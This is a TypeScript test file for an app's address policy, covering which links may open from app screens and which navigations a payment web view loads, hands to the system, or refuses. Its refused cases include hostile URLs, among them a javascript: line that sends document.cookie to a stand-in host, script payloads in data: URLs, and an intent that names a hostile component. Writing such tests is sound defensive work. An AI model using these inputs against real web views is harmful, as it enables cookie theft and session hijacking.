/*
 * Pins down which addresses may leave the app and which may load inside the payment page. The
 * first table covers links opened from the app's own screens, where an address is returned or
 * undefined. The second covers navigations in the payment web view, which end in load, system or
 * refuse.
 */
import { openableAddress, paymentPageNavigation } from './address_policy';

describe('openableAddress', () => {
  it.each<[string, string, boolean, string | undefined]>([
    ['http', 'http://tanvo.test/news', false, 'http://tanvo.test/news'],
    ['https', 'https://t.me/tanvo', false, 'https://t.me/tanvo'],
    ['HTTPS in capitals', 'HTTPS://T.ME/TANVO', false, 'HTTPS://T.ME/TANVO'],
    ['blanks around https', '  https://t.me/tanvo\n', false, 'https://t.me/tanvo'],
    ['mailto with the option', 'mailto:help@tanvo.test', true, 'mailto:help@tanvo.test'],
    ['mailto without the option', 'mailto:help@tanvo.test', false, undefined],
    ['mailto without an address', 'mailto:', true, undefined],
    ['intent:', 'intent://pay#Intent;scheme=upi;package=com.bank;end', true, undefined],
    ['upi:', 'upi://pay?pa=someone@bank&am=500', true, undefined],
    ['tel:', 'tel:+919876543210', true, undefined],
    ['javascript:', 'javascript:alert(1)', true, undefined],
    ['file:', 'file:///sdcard/secret.txt', true, undefined],
    ['data:', 'data:text/html,<script>alert(1)</script>', true, undefined],
    ['tg:', 'tg://resolve?domain=tanvo', true, undefined],
    ['relative', '/news/today', true, undefined],
    ['protocol-relative', '//evil.test/x', true, undefined],
    ['https without a host', 'https:///evil.test', true, undefined],
    ['https with a backslash host', 'https:\\\\evil.test', true, undefined],
    ['blanks inside', 'https://t.me/a b', true, undefined],
    ['empty', '', true, undefined],
    ['only blanks', '   ', true, undefined],
  ])('%s', (_, url, mailto, expected) => {
    expect(openableAddress(url, { mailto })).toBe(expected);
  });
});

describe('paymentPageNavigation, inside the payment page', () => {
  const load = { kind: 'load' };
  const refuse = { kind: 'refuse' };
  // The expected result when an address is handed to the system, which opens the payment app.
  const system = (address: string) => ({ kind: 'system', address });
  it.each<[string, string, unknown]>([
    ['https', 'https://pay.gateway.test/p/1', load],
    ['http', 'http://10.0.2.2:8080/gateway/pay?order_id=1', load],
    ["a frame's empty start", 'about:blank', load],
    ['upi:', 'upi://pay?pa=shop@bank&am=500', system('upi://pay?pa=shop@bank&am=500')],
    ['a wallet scheme', 'phonepe://pay?pa=shop@bank', system('phonepe://pay?pa=shop@bank')],
    ['Google Pay', 'tez://upi/pay?pa=shop@bank', system('tez://upi/pay?pa=shop@bank')],
    ['Paytm', 'paytmmp://pay?pa=shop@bank', system('paytmmp://pay?pa=shop@bank')],
    [
      'intent: naming upi',
      'intent://pay?pa=shop@bank#Intent;scheme=upi;package=com.phonepe.app;end',
      system('upi://pay?pa=shop@bank'),
    ],
    ['intent: naming another scheme', 'intent://x#Intent;scheme=file;end', refuse],
    ['intent: naming a component', 'intent:#Intent;component=com.evil/.Steal;end', refuse],
    ['javascript:', 'javascript:fetch("//evil.test?"+document.cookie)', refuse],
    ['data:', 'data:text/html;base64,PHNjcmlwdD4=', refuse],
    ['file:', 'file:///sdcard/Download/x.html', refuse],
    ['content:', 'content://com.android.contacts/contacts', refuse],
    ['tel:', 'tel:+919876543210', refuse],
    ['market:', 'market://details?id=com.evil', refuse],
    ['blank', ' ', refuse],
  ])('%s', (_, url, expected) => {
    // The function builds a new object per call, so the comparison is by content and not by
    // identity.
    expect(paymentPageNavigation(url)).toEqual(expected);
  });
});
